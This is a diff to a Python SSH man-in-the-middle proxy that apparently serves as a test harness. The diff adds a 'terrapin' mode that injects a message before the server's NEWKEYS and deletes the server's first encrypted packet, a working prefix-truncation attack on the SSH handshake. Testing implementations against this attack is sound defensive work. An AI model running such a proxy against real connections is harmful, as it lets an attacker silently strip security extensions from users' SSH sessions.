@@ -8,10 +8,19 @@ when the client answers.
 Usage: ssh_inject_proxy.py SERVER_PORT POSITION MESSAGE [RECORD]
   POSITION: kexinit (before the server's KEXINIT), reply (before its key-exchange reply,
             message 31), newkeys (before its NEWKEYS), none (pass everything unchanged),
+            terrapin (before its NEWKEYS, and its first encrypted packet deleted: see below),
             macbit (see below)
   MESSAGE:  ignore or debug; with macbit, fill or close
 Prints the port it listens on, then serves every connection in a thread of its own until it
 is stopped. After the server's NEWKEYS the bytes pass unparsed.
+
+terrapin: the prefix-truncation attack on the first exchange. The message goes in before the
+server's NEWKEYS, which shifts the client's receiving sequence number by one; the server's
+first encrypted packet (what it sends unasked after its NEWKEYS, the EXT_INFO that carries
+server-sig-algs) is deleted, which shifts it back. The client's bytes are held from the
+server's NEWKEYS until the client's NEWKEYS has come and neither side has sent anything for
+300 ms, so that the bytes the server sent meanwhile are that packet alone (any cipher: no
+length is read). Without strict key exchange the client would go on with the EXT_INFO lost.
 
 macbit: the server's bytes after its NEWKEYS are held while the client's bytes are held too,
 so that the server has nothing to answer; once the client's NEWKEYS has come and neither side
@@ -35,7 +44,7 @@ import sys
 import threading
 import time
 
-POSITIONS = {"kexinit": 20, "reply": 31, "newkeys": 21, "none": None, "macbit": None}
+POSITIONS = {"kexinit": 20, "reply": 31, "newkeys": 21, "terrapin": 21, "none": None, "macbit": None}
 DISCARD_LENGTH = 256 * 1024
 
 
@@ -161,9 +170,11 @@ def pump(source, target, watch=None):
                 pass
 
 
-def flip_mac_bit(server, client, reader, ending, watch, record):
-    """The macbit position, from just after the server's NEWKEYS."""
+def first_encrypted(server, reader, watch):
+    """From just after the server's NEWKEYS, with the client's bytes held: what the server
+    sends before 300 ms of quiet on both sides once the client's NEWKEYS has come."""
     packet = reader.buffer
+    reader.buffer = b""
     watch.client_newkeys.wait(10.0)
     last_server = time.monotonic()
     while time.monotonic() - max(last_server, watch.last_client) < 0.3:
@@ -173,6 +184,12 @@ def flip_mac_bit(server, client, reader, ending, watch, record):
                 break
             packet += chunk
             last_server = time.monotonic()
+    return packet
+
+
+def flip_mac_bit(server, client, reader, ending, watch, record):
+    """The macbit position, from just after the server's NEWKEYS."""
+    packet = first_encrypted(server, reader, watch)
     if not packet:
         watch.release.set()
         return
@@ -217,7 +234,7 @@ def flip_mac_bit(server, client, reader, ending, watch, record):
         pass
 
 
-def server_to_client(server, client, before_type, message, watch=None, record=None):
+def server_to_client(server, client, before_type, message, watch=None, record=None, terrapin=False):
     reader = Reader(server)
     try:
         # The identification line (and any lines before it) pass as they are.
@@ -242,7 +259,10 @@ def server_to_client(server, client, before_type, message, watch=None, record=No
             client.sendall(header + body)
             if message_type == 21:  # NEWKEYS: what follows is encrypted
                 break
-        if watch is not None:
+        if terrapin:
+            first_encrypted(server, reader, watch)  # deleted
+            watch.release.set()
+        elif watch is not None:
             flip_mac_bit(server, client, reader, message, watch, record)
             return
         if reader.buffer:
@@ -253,21 +273,21 @@ def server_to_client(server, client, before_type, message, watch=None, record=No
     pump(server, client)
 
 
-def serve(client, server_port, before_type, message, macbit, record):
+def serve(client, server_port, before_type, message, macbit, record, terrapin):
     try:
         server = socket.create_connection(("127.0.0.1", server_port), timeout=10)
         server.settimeout(None)
     except OSError:
         client.close()
         return
-    watch = Watch() if macbit else None
+    watch = Watch() if macbit or terrapin else None
     if watch is not None:
         watch.release.set()
     up = threading.Thread(target=pump if watch is None else client_to_server, args=(client, server, watch),
                           daemon=True)
     up.start()
-    server_to_client(server, client, before_type, message, watch, record)
-    if watch is not None:
+    server_to_client(server, client, before_type, message, watch, record, terrapin)
+    if macbit:
         for sock in (server, client):
             try:
                 sock.shutdown(socket.SHUT_RDWR)
@@ -282,6 +302,7 @@ def main():
     server_port = int(sys.argv[1])
     before_type = POSITIONS[sys.argv[2]]
     macbit = sys.argv[2] == "macbit"
+    terrapin = sys.argv[2] == "terrapin"
     message = sys.argv[3]
     record = sys.argv[4] if len(sys.argv) > 4 else None
     listener = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
@@ -290,7 +311,7 @@ def main():
     print(listener.getsockname()[1], flush=True)
     while True:
         client, _ = listener.accept()
-        threading.Thread(target=serve, args=(client, server_port, before_type, message, macbit, record),
+        threading.Thread(target=serve, args=(client, server_port, before_type, message, macbit, record, terrapin),
                          daemon=True).start()
 
 
